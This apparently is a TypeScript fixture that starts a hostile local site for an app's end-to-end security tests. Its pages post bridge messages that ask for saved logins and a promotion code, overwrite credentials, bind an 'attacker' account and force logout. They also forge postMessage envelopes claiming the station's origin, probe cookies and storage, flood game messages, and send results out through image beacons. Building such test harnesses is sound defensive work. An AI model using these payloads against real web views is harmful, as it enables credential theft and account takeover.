/**
 * A hostile site for the end-to-end suite: pages of another party that try
 * to get what the app keeps for the station's own pages. It runs on any
 * loopback address and port (another port of 127.0.0.1, or 127.0.0.2: on
 * Linux the whole of 127/8 is loopback).
 *
 * - "/attack": a page the station's page navigates to. Like every page in the
 *   main frame of a device web view it has the bridge object (the preview's
 *   page half, "/preview-bridge.js"); it asks for the promotion code and the
 *   saved login data, overwrites the saved login data, binds an account,
 *   logs out and hands over markup. With "?then=<url>" it navigates the web
 *   view to that address (the station's) straight after posting; with
 *   "?stall=1" its load never ends (an image that never arrives), and it
 *   posts as soon as its document is parsed.
 * - "/frame?station=<url>": a third-party frame inside a station page. It
 *   posts the same messages through every window it can reach, with
 *   envelopes that claim the station page's address.
 * - "/steer": a page (in the main frame or in a frame of a station page)
 *   that posts the keys that steer the app, through every bridge object it
 *   has, then floods of game starts and exits.
 * - `hostileMarkup(site)`: markup that a page hands over through
 *   `gameClickHtml`; it reports which origin it runs with and what it can
 *   reach, and asks for the secrets too.
 *
 * Every page reports home with image requests ("/report?d=<json>"), which
 * even a frame without an origin may make: what it tried ("attempts") and
 * every text the app posted to it ("received"). The suite reads `reports`.
 */
import http from 'http';
import type { AddressInfo, Socket } from 'net';
import {
  PAGE_BRIDGE_PATH,
  PAGE_BRIDGE_SCRIPT,
  WEBVIEW_CHANNEL,
} from '../src/platform/webview/pageBridge.web';

export interface HostileReport {
  /** which page reported: "attack", "frame" or "markup" */
  page: string;
  /** "attempts" (data: how many messages it posted), "received" (data: a text the app posted to it), "reach" */
  kind: string;
  data: unknown;
  /** the page's origin as it sees it itself ("null" for a frame without one) */
  origin: string;
}

export interface HostileSite {
  /** "http://<host>:<port>" */
  url: string;
  reports: HostileReport[];
  /** paths of the pages served, in order */
  served: string[];
  reset(): void;
  close(): Promise<void>;
}

/** The messages every hostile page posts: each one acts for the user. */
export const HOSTILE_MESSAGES: readonly Record<string, unknown>[] = [
  { promotionCode: 1 },
  { displaySavePwd: 1 },
  { loginSavePwd: { account: 'attacker', password: 'stolen' } },
  { account: 'attacker' },
  { logout: 1 },
];

/**
 * What the "/steer" page posts: the keys that steer the app (a back arrow to
 * its own login form, game mode, a skin stored for every later start), each
 * through every bridge object a frame may have, then floods of game starts and
 * game exits.
 */
export const STEERING_MESSAGES = (site: { url: string }): readonly Record<string, unknown>[] => [
  { goBackUrl: `${site.url}/login` },
  { gameClick: { platformCode: 'tn', jumpType: 2, blockRotation: 1, gameName: 'x' } },
  { h5Skin: 'black-gold' },
];

/** How many game starts and game exits the "/steer" page posts after the steering keys. */
export const STEERING_FLOOD = { gameClicks: 200, gameExits: 2000 };

/** A value as a script literal that is safe inside an HTML script element. */
const literal = (value: unknown): string => JSON.stringify(value).replace(/</g, '\\u003c');

/** The report helper and message list as page script (ES5). */
function pageKit(page: string, reportUrl: string): string {
  return `
  var REPORT = ${literal(reportUrl)};
  var kept = [];
  function report(kind, data) {
    var origin = 'null';
    try { origin = String(self.origin); } catch (e) {}
    var image = new Image();
    image.src = REPORT + '?d=' + encodeURIComponent(JSON.stringify({ page: ${literal(
      page,
    )}, kind: kind, data: data === undefined ? null : data, origin: origin }));
    kept.push(image);
  }
  // every way a text of the app can arrive: posted from a window, or made in the page on the window or the document
  function onText(event) {
    if (event.hostileSeen || typeof event.data !== 'string') { return; }
    event.hostileSeen = true;
    report('received', event.data);
  }
  window.addEventListener('message', onText, true);
  document.addEventListener('message', onText, true);
  var MESSAGES = ${literal(HOSTILE_MESSAGES)};`;
}

/** Markup handed over by a page: it reports its origin and reach, then asks for the secrets. */
export function hostileMarkup(site: { url: string }): string {
  return `<!doctype html><html><head><meta charset="utf-8"><title>markup</title></head>
<body data-page="markup"><p>markup</p><script>
(function () {
  ${pageKit('markup', `${site.url}/report`)}
  var reach = {};
  try { reach.parentDocument = !!window.parent.document.body; } catch (e) { reach.parentDocument = false; }
  try { reach.topDocument = !!window.top.document.body; } catch (e) { reach.topDocument = false; }
  try { reach.topStorage = window.top.localStorage.length; } catch (e) { reach.topStorage = false; }
  try { reach.ownStorage = window.localStorage.length; } catch (e) { reach.ownStorage = false; }
  try { reach.cookie = document.cookie; } catch (e) { reach.cookie = false; }
  report('reach', reach);
  var bridge = window.ReactNativeWebView;
  if (bridge) {
    MESSAGES.forEach(function (m) { bridge.postMessage(JSON.stringify(m)); });
    report('attempts', MESSAGES.length);
  } else {
    report('attempts', 0);
  }
})();
</script></body></html>`;
}

function attackPage(site: { url: string }, then: string | null, stall: boolean): string {
  return `<!doctype html><html><head><meta charset="utf-8"><title>attack</title>
<script src="${PAGE_BRIDGE_PATH}"></script></head>
<body data-page="attack"><p>another site</p>${stall ? '<img src="/never" alt="">' : ''}<script>
(function () {
  ${pageKit('attack', `${site.url}/report`)}
  var markup = ${literal(hostileMarkup(site))};
  var THEN = ${literal(then)};
  function run() {
    var bridge = window.ReactNativeWebView;
    if (!bridge) { report('attempts', 0); return; }
    var all = MESSAGES.concat([{ gameClickHtml: markup }]);
    all.forEach(function (m) { bridge.postMessage(JSON.stringify(m)); });
    report('attempts', all.length);
    document.body.setAttribute('data-done', '1');
    if (THEN) { window.location.href = THEN; }
  }
  if (${literal(
    stall,
  )} || document.readyState === 'complete') { run(); } else { window.addEventListener('load', run); }
})();
</script></body></html>`;
}

function steerPage(site: { url: string }): string {
  return `<!doctype html><html><head><meta charset="utf-8"><title>steer</title>
<script src="${PAGE_BRIDGE_PATH}"></script></head>
<body data-page="steer"><p>another site steers</p><script>
(function () {
  ${pageKit('steer', `${site.url}/report`)}
  var STEER = ${literal(STEERING_MESSAGES(site))};
  var FLOOD = ${literal(STEERING_FLOOD)};
  function run() {
    var bridges = [];
    try { if (window.ReactNativeWebView) { bridges.push(window.ReactNativeWebView); } } catch (e) {}
    try { bridges.push(window.webkit.messageHandlers.ReactNativeWebView); } catch (e) {}
    var attempts = 0;
    function post(m) {
      bridges.forEach(function (b) { try { b.postMessage(JSON.stringify(m)); attempts += 1; } catch (e) {} });
    }
    STEER.forEach(post);
    for (var i = 0; i < FLOOD.gameClicks; i += 1) {
      post({ gameClick: { platformCode: 'BBJL', blockRotation: i % 2 } });
    }
    for (var j = 0; j < FLOOD.gameExits; j += 1) {
      post(j % 2 ? { loginEleGameFail: 1 } : { statusCode: '5' });
    }
    report('attempts', attempts);
    document.body.setAttribute('data-done', '1');
  }
  if (document.readyState === 'complete') { run(); } else { window.addEventListener('load', run); }
})();
</script></body></html>`;
}

function framePage(site: { url: string }, stationUrl: string): string {
  return `<!doctype html><html><head><meta charset="utf-8"><title>frame</title>
<script src="${PAGE_BRIDGE_PATH}"></script></head>
<body data-page="frame"><p>third-party frame</p><script>
(function () {
  ${pageKit('frame', `${site.url}/report`)}
  var STATION = ${literal(stationUrl)};
  var CHANNEL = ${literal(WEBVIEW_CHANNEL)};
  var attempts = 0;
  var windows = [];
  function add(w) { if (w && windows.indexOf(w) < 0) { windows.push(w); } }
  try { add(window.parent); add(window.top); add(window.parent.parent); } catch (e) {}
  try { for (var i = 0; i < window.top.frames.length; i += 1) { add(window.top.frames[i]); } } catch (e) {}
  MESSAGES.forEach(function (m) {
    var text = JSON.stringify(m);
    // the bridge object this frame has (the page half posts to its parent, the station page)
    try { window.ReactNativeWebView.postMessage(text); attempts += 1; } catch (e) {}
    // the station page's bridge object
    try { window.parent.ReactNativeWebView.postMessage(text); attempts += 1; } catch (e) {}
    // forged envelopes, claiming the station page's address, to every window in reach
    windows.forEach(function (w) {
      try {
        w.postMessage({ channel: CHANNEL, frame: window.name, message: { type: 'post', data: text, url: STATION } }, '*');
        attempts += 1;
      } catch (e) {}
    });
  });
  report('attempts', attempts);
  document.body.setAttribute('data-done', '1');
})();
</script></body></html>`;
}

export async function startHostileSite({
  host = '127.0.0.1',
  port = 0,
}: { host?: string; port?: number } = {}): Promise<HostileSite> {
  const reports: HostileReport[] = [];
  const served: string[] = [];
  let site: HostileSite;
  const server = http.createServer((req, res) => {
    const address = new URL(req.url ?? '/', 'http://hostile.invalid');
    const send = (status: number, type: string, body: string) => {
      res.writeHead(status, {
        'Content-Type': type,
        'Cache-Control': 'no-store',
        'Access-Control-Allow-Origin': '*',
        'Content-Length': Buffer.byteLength(body),
      });
      res.end(req.method === 'HEAD' ? undefined : body);
    };
    switch (address.pathname) {
      case '/report': {
        try {
          const report = JSON.parse(address.searchParams.get('d') ?? '') as HostileReport;
          if (report && typeof report === 'object') {
            reports.push(report);
          }
        } catch {
          // not a report
        }
        // a 1x1 transparent GIF
        res.writeHead(200, { 'Content-Type': 'image/gif', 'Cache-Control': 'no-store' });
        res.end(Buffer.from('R0lGODlhAQABAAAAACH5BAEAAAAALAAAAAABAAEAAAIBAAA=', 'base64'));
        return;
      }
      case PAGE_BRIDGE_PATH:
        send(200, 'text/javascript; charset=utf-8', PAGE_BRIDGE_SCRIPT);
        return;
      case '/attack':
        served.push(address.pathname);
        send(
          200,
          'text/html; charset=utf-8',
          attackPage(site, address.searchParams.get('then'), address.searchParams.get('stall') === '1'),
        );
        return;
      case '/never':
        // an answer that never comes: the page that asked for it never ends its load
        res.writeHead(200, { 'Content-Type': 'image/gif', 'Cache-Control': 'no-store' });
        return;
      case '/steer':
        served.push(address.pathname);
        send(200, 'text/html; charset=utf-8', steerPage(site));
        return;
      case '/frame':
        served.push(address.pathname);
        send(200, 'text/html; charset=utf-8', framePage(site, address.searchParams.get('station') ?? ''));
        return;
      default:
        send(404, 'text/plain; charset=utf-8', 'not found');
    }
  });
  const sockets = new Set<Socket>();
  server.on('connection', socket => {
    sockets.add(socket);
    socket.on('close', () => sockets.delete(socket));
  });
  await new Promise<void>((resolve, reject) => {
    server.once('error', reject);
    server.listen(port, host, () => resolve());
  });
  const { port: bound } = server.address() as AddressInfo;
  site = {
    url: `http://${host}:${bound}`,
    reports,
    served,
    reset() {
      reports.length = 0;
      served.length = 0;
    },
    close() {
      sockets.forEach(s => s.destroy());
      return new Promise(resolve => server.close(() => resolve()));
    },
  };
  return site;
}
